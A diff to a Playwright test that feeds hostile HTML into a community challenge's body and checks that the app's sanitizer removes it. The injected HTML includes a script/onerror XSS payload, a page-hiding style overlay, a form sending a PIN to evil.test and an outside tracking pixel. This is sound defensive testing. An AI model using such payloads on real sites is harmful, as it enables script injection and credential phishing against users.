@@ -51,7 +51,9 @@ test.describe("sharing, community challenges and referrals", () => {
         if (day.id === 70012)
           day.body +=
             '\n\n<img src="x" onerror="window.__unsafe = 1"><script>window.__unsafe = 2</script>' +
-            '\n\n<p style="position:fixed;inset:0">x</p><style>body { visibility: hidden }</style>';
+            '\n\n<p style="position:fixed;inset:0">x</p><style>body { visibility: hidden }</style>' +
+            '\n\n<form action="https://evil.test/"><input name="pin"><button>Send</button></form>' +
+            '\n\n<img src="https://tracker.test/pixel.png">';
       await route.fulfill({ response, json: list });
     });
     const today = await signedInToday(page);
@@ -88,10 +90,13 @@ test.describe("sharing, community challenges and referrals", () => {
     await community.day("Kind words").click();
     await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
     await expect(community.cover.locator("strong")).toHaveText("one kind thing");
+    // The picture of the app's own stays; the one from another host is gone.
     await expect(community.cover.locator(".community-cover__body img")).toHaveCount(1);
+    await expect(community.cover.locator(".community-cover__body img")).toHaveAttribute("src", "x");
     await expect(community.cover.locator(".community-cover__body img")).not.toHaveAttribute("onerror");
     await expect(community.cover.locator(".community-cover__body script")).toHaveCount(0);
     await expect(community.cover.locator(".community-cover__body :is(style, [style])")).toHaveCount(0);
+    await expect(community.cover.locator(".community-cover__body :is(form, input, button)")).toHaveCount(0);
     await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
     expect(await page.evaluate(() => (window as { __unsafe?: number }).__unsafe)).toBeUndefined();
     await community.cover.getByRole("button", { name: "Completed" }).click();
